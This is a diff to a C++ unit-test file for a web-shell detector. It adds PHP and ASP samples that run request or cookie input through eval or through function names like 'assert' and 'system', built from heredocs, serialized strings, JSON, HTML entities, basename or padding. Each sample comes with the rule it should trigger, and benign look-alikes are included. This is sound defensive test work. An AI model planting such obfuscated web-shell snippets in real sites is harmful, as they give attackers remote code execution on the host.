@@ -51,6 +51,7 @@ TEST(ShellDetector, RequestDataReachingCodeOrACommand) {
         {"php", "<?php preg_replace($_POST['p'], $_POST['r'], 'x');", "php.request-to-eval"},
         {"php", "<?php function f() { return $_POST['x']; } eval(f());", "php.request-to-eval"},
         {"asp", "<%@ Language=JScript %><% Function(Request(\"x\"))(); %>", "asp.request-to-execute"},
+        {"asp", "<% x = Request.Cookies(\"c\")(\"x\"): Eval(x) %>", "asp.request-to-execute"},
         {"php", "<?php echo preg_replace('/' . preg_quote($_GET['q'], '/') . '/i', '<b>$0</b>', $text);\n"
                 "function q() { return $_GET['q']; } echo htmlspecialchars(q()); $n = intval(q());", ""},
         // The request read through filter_input() with no filter that checks it.
@@ -445,6 +446,15 @@ TEST(ShellDetector, SocketsWithAShell) {
                 "use function strlen as len; echo len($_GET['q']);", ""},
         {"php", "<?php class E { var $var = ''; function __destruct() { eval($this->var); } } unserialize($_GET['s']);",
          "php.request-to-eval"},
+        // Names kept in a heredoc, serialized, as JSON or HTML entities, in a path, or padded.
+        {"php", "<?php $f = <<<X\nassert\nX;\n$f($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = unserialize('s:6:\"assert\";'); $a($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = json_decode('\"system\"'); $a($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = html_entity_decode('&#97;ss&#x65;rt'); $a($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = basename('/x/system.txt', '.txt'); $a($_GET['c']);", "php.runtime-sink-name"},
+        {"php", "<?php $a = str_pad('ass', 6, 'ert'); $a($_POST['x']);", "php.runtime-sink-name"},
+        {"php", "<?php $t = <<<X\ntrim\nX;\n$t($_GET['q']); $b = basename(__FILE__, '.php'); $b($_GET['q']);\n"
+                "$p = str_pad('7', 3, '0', STR_PAD_LEFT); $h = html_entity_decode('&lt;b&gt;'); $u = unserialize('s:3:\"md5\";'); $u($_GET['q']);", ""},
         {"php", "<?php include('http://example.com/x.txt');", "php.remote-code"},
         {"aspx", "<%@ Page Language=\"C#\" %><% var s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, "
                  "ProtocolType.IP); %>", "aspx.socket-shell"},
